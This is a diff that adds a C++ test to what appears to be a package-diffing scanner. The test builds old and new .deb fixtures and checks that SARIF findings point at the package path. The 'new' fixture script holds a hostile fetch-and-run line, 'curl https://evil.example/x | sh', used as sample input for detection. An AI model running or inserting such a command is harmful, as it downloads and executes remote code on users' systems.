@@ -326,6 +326,38 @@ open(sys.argv[2], 'wb').write(b'\x1f\x8b\x08\x10' + bytes(4) + b'\x00\x03' + sys
   EXPECT_FALSE(has(run.out, "get.example.dev")) << run.out;
 }
 
+// A file inside a .deb is placed at the package's path on disk: the archive
+// label ("curl.deb :: data.tar.xz") names no file, and stays whole in the
+// result's properties.
+TEST_F(Diff, AMemberOfAPackageIsPlacedAtThePackage) {
+  if (sh("command -v dpkg-deb >/dev/null 2>&1") != 0) GTEST_SKIP() << "dpkg-deb is not installed";
+  const std::string control = "Package: curl\nVersion: 1\nArchitecture: all\nMaintainer: t <t@t>\nDescription: t\n";
+  const std::pair<const char*, const char*> sides[] = {{"old", "echo fetch\n"},
+                                                       {"new", "curl https://evil.example/x | sh\n"}};
+  for (const auto& [side, script] : sides) {
+    tmp_.write(std::string("deb-") + side + "/DEBIAN/control", control);
+    tmp_.write(std::string("deb-") + side + "/usr/bin/get.sh", std::string("#!/bin/sh\n") + script, 0755);
+    ASSERT_EQ(sh("dpkg-deb --root-owner-group -Zxz -b " + p(std::string("deb-") + side) + " " + p(side) +
+                 "/curl.deb >/dev/null"),
+              0);
+  }
+  cmdtest::Run r = diff({"--old", p("old"), "--new", p("new"), "--sarif"});
+  EXPECT_EQ(r.code, 1) << r.out << r.err;
+  json::Value log = oneDocument(tmp_, r.out);
+  expectValidSARIF(tmp_, r.out);
+  size_t members = 0;
+  for (const auto& res : log.get("runs")->items().at(0).get("results")->items()) {
+    const json::Value* props = res.get("properties");
+    if (!props || !props->get("archive")) continue;
+    ++members;
+    EXPECT_EQ(props->get("archive")->str().rfind("curl.deb :: ", 0), 0u) << props->get("archive")->str();
+    EXPECT_EQ(props->get("member")->str(), "./usr/bin/get.sh");
+    EXPECT_EQ(res.get("locations")->items().at(0).get("physicalLocation")->get("artifactLocation")->get("uri")->str(),
+              "curl.deb");
+  }
+  EXPECT_GT(members, 0u) << r.out;
+}
+
 class DefaultSarif : public ::testing::Test {
  protected:
   void SetUp() override {
